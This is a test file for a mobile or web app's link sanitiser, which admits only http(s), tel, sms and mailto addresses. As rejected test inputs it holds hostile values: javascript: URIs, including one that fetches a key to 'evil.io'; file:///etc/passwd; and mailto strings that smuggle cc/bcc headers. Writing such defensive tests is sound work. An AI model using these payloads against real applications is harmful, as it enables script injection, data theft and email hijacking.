import * as fc from 'fast-check';

import { openLink } from '../../platform/links';
import { cleanAction, getState } from '../../state';
import { logError } from '../../reporting/logging';
import { buildMailtoLink, buildSmsLink, buildTelLink, openExternalLink, outsideAddress } from './outsideLinks';

jest.mock('../../reporting/logging', () => ({ logError: jest.fn() }));
jest.mock('../../platform/links', () => ({ openLink: jest.fn(async () => undefined) }));
jest.mock('../../platform/encryptedStorage', () =>
  jest.requireActual('../../../test/mocks/storeStandIns').encryptedStorageModule(),
);
jest.mock('../../platform/keyValue', () => jest.requireActual('../../../test/mocks/storeStandIns').keyValueModule());

beforeEach(() => {
  jest.clearAllMocks();
  cleanAction('toast');
});

describe('outsideAddress', () => {
  it.each<[string, string | null]>([
    ['https://maps.example.org/camp?x=1#y', 'https://maps.example.org/camp?x=1#y'],
    ['http://example.org', 'http://example.org'],
    ['HTTPS://Example.org/Path', 'HTTPS://Example.org/Path'],
    ['www.example.org/camp', 'https://www.example.org/camp'],
    ['example.org:8080/camp', 'https://example.org:8080/camp'],
    ['//cdn.example.org/a', 'https://cdn.example.org/a'],
    ['  https://example.org/a b  ', 'https://example.org/a%20b'],
    ['tel:+1 (555) 010-9999', 'tel:+15550109999'],
    ['tel:555;ext=1,2<script>', 'tel:55512'],
    ['tel:*72#', 'tel:*72#'],
    ['tel:call-me', null],
    ['sms:+1 555 0100?body=Meet at camp %26 bring water', 'sms:+15550100?body=Meet%20at%20camp%20%26%20bring%20water'],
    ['sms:+15550100?body=Hi%20there', 'sms:+15550100?body=Hi%20there'],
    ['mailto:ranger@example.org?subject=Trail closed&body=Line 1\nLine 2', null],
    [
      'mailto:ranger@example.org?subject=Trail closed&body=See you',
      'mailto:ranger@example.org?subject=Trail%20closed&body=See%20you',
    ],
    ['mailto:ranger@example.org?cc=spy@evil.io', 'mailto:ranger@example.org'],
    ['mailto:not an address', null],
    ['mailto:a@b.org%0Abcc:spy@evil.io', null],
    ['javascript:alert(1)', null],
    ['JavaScript:alert(1)', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['file:///etc/passwd', null],
    ['data:text/html;base64,PGI+eDwvYj4=', null],
    ['content://com.android.contacts/contacts', null],
    ['market://details?id=com.example', null],
    ['https://', null],
    ['https:///path-only', null],
    ['https://exa\u0000mple.org', null],
    ['', null],
  ])('%j → %j', (address, expected) => {
    expect(outsideAddress(address)).toBe(expected);
  });
});

describe('address builders', () => {
  it.each<[string, string | null]>([
    ['+44 20 7946 0958', 'tel:+442079460958'],
    ['(555) 010-9999 ext. 12', 'tel:555010999912'],
    ['no digits', null],
  ])('buildTelLink(%j)', (number, expected) => {
    expect(buildTelLink(number)).toBe(expected);
  });

  it('buildSmsLink encodes the body once', () => {
    expect(buildSmsLink('555-0100', "Camp at 5? It's 100% on")).toBe(
      'sms:5550100?body=Camp%20at%205%3F%20It%27s%20100%25%20on',
    );
    expect(buildSmsLink('555-0100')).toBe('sms:5550100');
  });

  it.each([
    ['android', 'sms:5550100?body=Mile%2012%20%26%20more'],
    ['ios', 'sms:5550100&body=Mile%2012%20%26%20more'],
    ['web', 'sms:5550100?body=Mile%2012%20%26%20more'],
  ])('buildSmsLink on %s puts the body after its separator', (os, link) => {
    expect(buildSmsLink('555-0100', 'Mile 12 & more', os)).toBe(link);
  });

  it.each([
    ['sms:5550100&body=Mile%2012', 'sms:5550100?body=Mile%2012'],
    ['sms:5550100?body=Mile%2012', 'sms:5550100?body=Mile%2012'],
  ])('an sms: address %s keeps its number apart from its body', (address, allowed) => {
    expect(outsideAddress(address)).toBe(allowed);
  });

  it('buildMailtoLink takes only well-formed addresses', () => {
    expect(buildMailtoLink({ to: 'a@example.org, b@example.org', subject: 'Hi & bye' })).toBe(
      'mailto:a@example.org,b@example.org?subject=Hi%20%26%20bye',
    );
    expect(buildMailtoLink({ to: 'a@example.org?bcc=x@evil.io' })).toBeNull();
  });
});

describe('openExternalLink', () => {
  it('opens an allowed address', async () => {
    await openExternalLink('maps.example.org');
    expect(openLink).toHaveBeenCalledWith('https://maps.example.org');
    expect(getState().toast.text).toBe('');
  });

  it.each<[string | undefined, string]>([
    [undefined, 'Unable to open link.'],
    ['Unable to open the support page.', 'Unable to open the support page.'],
  ])('refuses any other scheme with a toast (%s) and logs it without the address', async (failureText, text) => {
    await openExternalLink('javascript:fetch("https://evil.io?k="+key)', failureText);
    expect(openLink).not.toHaveBeenCalled();
    expect(getState().toast).toMatchObject({ text, type: 'danger' });
    expect(logError).toHaveBeenCalledWith(expect.any(Error), { scheme: 'javascript' });
  });

  it('tells the member when the system cannot open the address', async () => {
    jest.mocked(openLink).mockRejectedValueOnce(new Error('No app can open this'));
    await openExternalLink('https://maps.example.org');
    expect(getState().toast).toMatchObject({ text: 'Unable to open link.', type: 'danger' });
    expect(logError).toHaveBeenCalled();
  });
});

describe('outsideAddress on hostile and unusual input', () => {
  it.each<[string, string | null]>([
    ['tel:911', 'tel:911'],
    ['TEL:911', 'tel:911'],
    ['tel:112/', 'tel:112'],
    ['sms:911', 'sms:911'],
    ['sms:12345?body=Stuck%20at%20mile%2012', 'sms:12345?body=Stuck%20at%20mile%2012'],
    ['mailto:ranger@example.org', 'mailto:ranger@example.org'],
    ['javascript:1', null],
    ['javascript:1/', null],
    ['vbscript:12', null],
    ['data:1', null],
    ['about:0', null],
    ['localhost:3000/x', 'https://localhost:3000/x'],
    ['camp.example.org:8443', 'https://camp.example.org:8443'],
    ['mailto:a@example.org?subject=\uD800Trail', 'mailto:a@example.org?subject=%EF%BF%BDTrail'],
    ['sms:555?body=Hi \uDC00there', 'sms:555?body=Hi%20%EF%BF%BDthere'],
    ['mailto:a@example.org?subject=%ED%A0%80', 'mailto:a@example.org'],
  ])('%j → %j', (address, expected) => {
    expect(outsideAddress(address)).toBe(expected);
  });

  it.each([
    ['a long mail address', `mailto:${'a'.repeat(50_000)}@${'b-'.repeat(50_000)}!`],
    ['a long list of labels', `mailto:x@${'a.'.repeat(50_000)}!`],
    ['a long phone number', `tel:${'1'.repeat(100_000)}x`],
    ['a long host', `${'a'.repeat(100_000)}:`],
  ])('%s is decided at once', (_case, address) => {
    expect(() => outsideAddress(address)).not.toThrow();
  });

  it('builds mail and messages with lone surrogates instead of failing', () => {
    expect(buildMailtoLink({ to: 'a@example.org', subject: 'x\uD83D', body: '\uDE00y' })).toBe(
      'mailto:a@example.org?subject=x%EF%BF%BD&body=%EF%BF%BDy',
    );
    expect(buildSmsLink('555', '\uD800')).toBe('sms:555?body=%EF%BF%BD');
  });

  it('opens the dialler for tel:911 rather than a web page', async () => {
    await openExternalLink('tel:911');
    expect(openLink).toHaveBeenCalledWith('tel:911');
  });

  it('shows its toast instead of rejecting for any text', async () => {
    await expect(openExternalLink('mailto:a@example.org?subject=%E0%A4%A')).resolves.toBeUndefined();
    expect(getState().toast.type).toBe('danger');
  });

  it('only ever lets out http, https, mailto, tel and sms addresses without control characters', () => {
    const schemes = fc.constantFrom('', 'https://', 'http://', 'tel:', 'sms:', 'mailto:', 'javascript:', 'data:', '//');
    fc.assert(
      fc.property(schemes, fc.string({ unit: 'binary', maxLength: 80 }), (scheme, rest) => {
        const result = outsideAddress(scheme + rest);
        if (result === null) return;
        expect(result).toMatch(/^(https?:\/\/[^/?#\s\\]|mailto:|tel:[0-9+*#]+$|sms:[0-9+*#]+(\?body=|$))/i);
        expect(result).not.toMatch(/[\u0000-\u001f\u007f]/);
      }),
      { seed: 20270101, numRuns: 500 },
    );
  });
});
